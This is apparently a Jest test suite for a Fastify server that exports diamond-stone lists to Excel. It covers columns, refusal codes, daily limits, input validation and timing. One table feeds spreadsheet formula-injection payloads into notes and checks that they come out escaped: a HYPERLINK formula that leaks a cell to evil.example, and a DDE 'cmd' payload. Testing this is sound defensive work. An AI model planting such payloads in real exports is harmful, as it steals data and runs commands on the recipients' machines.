import ExcelJS from 'exceljs';
import type { FastifyInstance } from 'fastify';

import { bodyLimitFor } from '../bodyLimits';
import { buildServer } from '../server';
import { sessionToken } from '../testSupport';
import { DAILY_STONE_LIMIT } from './export';

const SEARCH = '/excelmgnt/download/excel/search/v2';
const DAYP = '/excelmgnt/download/dayp/v2';
const XLSX = 'application/vnd.openxmlformats-officedocument.spreadsheetml.sheet';

const grade = (short: string) => ({ short_value: short, long_value: `${short} long` });
const stoneRow = (stone_id: number, extra: Record<string, unknown> = {}) => ({
  sr_no: 1,
  stone_id,
  shape: grade('RD'),
  color: grade('D'),
  carat: 1.01,
  price_zav: 600,
  rap_off: -40,
  amount: 606,
  kts: ['Cloud', 'Feather'],
  login_name: 'Demo Buyer',
  media_image_url: 'https://media/stone?stoneIds=A&showMediaType=Image&mediaKey=K',
  ...extra,
});

describe('spreadsheet export routes', () => {
  let app: FastifyInstance;
  let token: string;
  beforeEach(() => {
    app = buildServer({ stockSize: 20, control: true });
    token = sessionToken(app);
  });
  afterEach(() => app.close());

  const exportStones = (
    url: string,
    payload: object,
    headers: Record<string, string> = { token },
  ) => app.inject({ method: 'POST', url, payload, headers });

  async function sheetOf(body: Buffer) {
    const workbook = new ExcelJS.Workbook();
    await workbook.xlsx.load(body as unknown as ArrayBuffer);
    return workbook.getWorksheet('Stone Details')!;
  }

  test('answers with a real spreadsheet, one row per stone', async () => {
    const res = await exportStones(SEARCH, {
      stones: [stoneRow(100001), stoneRow(100002, { displayNote: 'mine', displayKEMNote: 'kam' })],
      tab: 'basket-list',
      is_apply_limit: false,
    });
    expect(res.statusCode).toBe(200);
    expect(res.headers['content-type']).toBe(XLSX);
    expect(res.rawPayload.subarray(0, 2).toString('latin1')).toBe('PK');
    const sheet = await sheetOf(res.rawPayload);
    const headers = (sheet.getRow(1).values as unknown[]).slice(1);
    expect(headers).toEqual(
      expect.arrayContaining(['Stone ID', 'Shape', 'Amount', 'My Note', 'KAM Note']),
    );
    const cell = (row: number, header: string) =>
      sheet.getRow(row).getCell(headers.indexOf(header) + 1).value;
    expect(sheet.rowCount).toBe(3);
    expect([cell(2, 'Stone ID'), cell(2, 'Shape'), cell(2, 'Key to Symbols')]).toEqual([
      100001,
      'RD',
      'Cloud, Feather',
    ]);
    expect(cell(3, 'KAM Note')).toBe('kam');
  });

  test.each<[string, Record<string, unknown>, string, unknown]>([
    [
      'a note that is a formula',
      { displayNote: '=HYPERLINK("http://evil.example/?leak="&B2,"Open certificate")' },
      'My Note',
      `'=HYPERLINK("http://evil.example/?leak="&B2,"Open certificate")`,
    ],
    [
      'a KAM note that starts a sum',
      { displayKEMNote: "-2+3+cmd|' /C calc'!A0" },
      'KAM Note',
      "'-2+3+cmd|' /C calc'!A0",
    ],
    ['a note with a plus', { displayNote: '+1 555 0100' }, 'My Note', "'+1 555 0100"],
    ['a note with an at sign', { displayNote: '@SUM(A1:A9)' }, 'My Note', "'@SUM(A1:A9)"],
    ['a note after a tab', { displayNote: '\t=1+1' }, 'My Note', "'\t=1+1"],
    ['a lab comment', { lab_comment: '=1+1' }, 'Lab Comments', "'=1+1"],
    ['a list of comments', { kts: ['=Cloud', 'Feather'] }, 'Key to Symbols', "'=Cloud, Feather"],
    ['a grade', { color: grade('=D') }, 'Colour', "'=D"],
    ['a media link', { media_image_url: '@x' }, 'Image', "'@x"],
    ['a plain note', { displayNote: 'call me = later' }, 'My Note', 'call me = later'],
    ['a negative number', { rap_off: -40 }, 'Off %', -40],
    ['a negative number sent as text', { rap_off: '-40.5' }, 'Off %', -40.5],
    ['a figure that is no number', { amount: '=2*3' }, 'Amount', "'=2*3"],
  ])('writes %s as data', async (_case, extra, header, expected) => {
    const res = await exportStones(SEARCH, {
      stones: [stoneRow(100001, { displayNote: '', displayKEMNote: '', ...extra })],
      tab: 'basket-list',
      is_apply_limit: false,
    });
    const sheet = await sheetOf(res.rawPayload);
    const headers = (sheet.getRow(1).values as unknown[]).slice(1);
    const cell = sheet.getRow(2).getCell(headers.indexOf(header) + 1);
    expect(cell.value).toEqual(expected);
    expect(cell.formula).toBeUndefined();
  });

  test('the DAYP export adds the offer columns', async () => {
    const res = await exportStones(DAYP, {
      stones: [stoneRow(100001, { offer_rate: 500, offer_per: -12.5, final_submit: true })],
      tab: 'dayp_search',
      is_apply_limit: true,
      dayp_code: 'DAYP27',
    });
    const sheet = await sheetOf(res.rawPayload);
    expect(sheet.getRow(1).values).toEqual(
      expect.arrayContaining(['Offer $/ct', 'Offer %', 'Submitted']),
    );
    const requests = (await app.inject({ url: '/__control/export/requests' })).json().requests;
    expect(requests).toEqual([
      { tab: 'dayp_search', stoneIds: [100001], isApplyLimit: true, daypCode: 'DAYP27' },
    ]);
  });

  test.each(['EMS_LIMIT_EXCEED_200', 'EMS_WRITE_500'])(
    'refuses the next export with %s when asked',
    async (code) => {
      await app.inject({ method: 'POST', url: '/__control/export/refusal', payload: { code } });
      const refused = await exportStones(SEARCH, {
        stones: [stoneRow(1)],
        tab: 'packet-list',
        is_apply_limit: false,
      });
      expect(refused.statusCode).toBe(200);
      expect(refused.json()).toMatchObject({ code, error_status: true });
      const next = await exportStones(SEARCH, {
        stones: [stoneRow(1)],
        tab: 'packet-list',
        is_apply_limit: false,
      });
      expect(next.headers['content-type']).toBe(XLSX);
    },
  );

  test('limited exports stop at the daily stone limit', async () => {
    const stones = Array.from({ length: DAILY_STONE_LIMIT }, (_, index) => stoneRow(index + 1));
    const first = await exportStones(SEARCH, {
      stones,
      tab: 'search-result',
      is_apply_limit: true,
    });
    expect(first.headers['content-type']).toBe(XLSX);
    const over = await exportStones(SEARCH, {
      stones: [stoneRow(1)],
      tab: 'search-result',
      is_apply_limit: true,
    });
    expect(over.json()).toMatchObject({ code: 'EMS_LIMIT_EXCEED_200', error_status: true });
    const unlimited = await exportStones(SEARCH, {
      stones: [stoneRow(1)],
      tab: 'basket-list',
      is_apply_limit: false,
    });
    expect(unlimited.headers['content-type']).toBe(XLSX);
  });

  test.each<[string, string, object]>([
    ['no stone list', SEARCH, { tab: 'basket-list', is_apply_limit: false }],
    [
      'a stone without an id',
      SEARCH,
      { stones: [{ carat: 1 }], tab: 'basket-list', is_apply_limit: false },
    ],
    ['an unknown tab', SEARCH, { stones: [], tab: 'everything', is_apply_limit: false }],
    [
      'a DAYP tab on the search export',
      SEARCH,
      { stones: [], tab: 'dayp_search', is_apply_limit: true },
    ],
    [
      'another tab on the DAYP export',
      DAYP,
      { stones: [], tab: 'basket-list', is_apply_limit: false },
    ],
    ['a text limit flag', SEARCH, { stones: [], tab: 'basket-list', is_apply_limit: 'true' }],
  ])('a body with %s gets 400', async (_case, url, payload) => {
    expect((await exportStones(url, payload)).statusCode).toBe(400);
  });

  test('needs a session', async () => {
    const res = await exportStones(
      SEARCH,
      { stones: [], tab: 'basket-list', is_apply_limit: false },
      { token: 'stale' },
    );
    expect(res.statusCode).toBe(401);
  });
});

describe('an export cannot hold the server', () => {
  let app: FastifyInstance;
  let base: string;
  let token: string;
  beforeAll(async () => {
    app = buildServer({ stockSize: 20 });
    token = sessionToken(app);
    base = await app.listen({ port: 0, host: '127.0.0.1' });
  });
  afterAll(() => app.close());

  const body = (stones: object[], tab = 'basket-list') =>
    JSON.stringify({ stones, tab, is_apply_limit: false });
  const post = (stones: object[] | string, tab?: string) =>
    fetch(`${base}${SEARCH}`, {
      method: 'POST',
      headers: { token, 'content-type': 'application/json' },
      body: typeof stones === 'string' ? stones : body(stones, tab),
    });

  test('the largest export the body cap lets through is refused with the limit code at once', async () => {
    // As many stone records as fit the cap: the ids need not exist.
    const records = (count: number) =>
      body(Array.from({ length: count }, (_, index) => ({ stone_id: index })));
    let count = Math.floor(bodyLimitFor(SEARCH) / 18);
    while (records(count).length > bodyLimitFor(SEARCH)) count = Math.floor(count * 0.98);
    const stones = records(count);
    // The best of five, so that a busy moment of the test machine is not taken for the server.
    const took: number[] = [];
    for (let run = 0; run < 5; run += 1) {
      const started = performance.now();
      const reply = await post(stones);
      took.push(performance.now() - started);
      expect(reply.status).toBe(200);
      expect(await reply.json()).toMatchObject({
        code: 'EMS_LIMIT_EXCEED_200',
        error_status: true,
      });
    }
    expect(Math.min(...took)).toBeLessThan(100);
  });

  test('more stones than a result list holds are refused on every tab; a full list is written', async () => {
    const full = Array.from({ length: 1000 }, (_, index) => stoneRow(100000 + index));
    const over = await post([...full, stoneRow(1)], 'confirmations');
    expect(await over.json()).toMatchObject({ code: 'EMS_LIMIT_EXCEED_200' });

    // The health check is answered while the full list's spreadsheet is still being written.
    let exportDone = 0;
    const writing = post(full).then((reply) => {
      exportDone = performance.now();
      return reply;
    });
    const health = await fetch(`${base}/health`);
    const healthDone = performance.now();
    expect(health.status).toBe(200);
    const written = await writing;
    expect(written.headers.get('content-type')).toBe(XLSX);
    expect(healthDone).toBeLessThan(exportDone);
  });
});
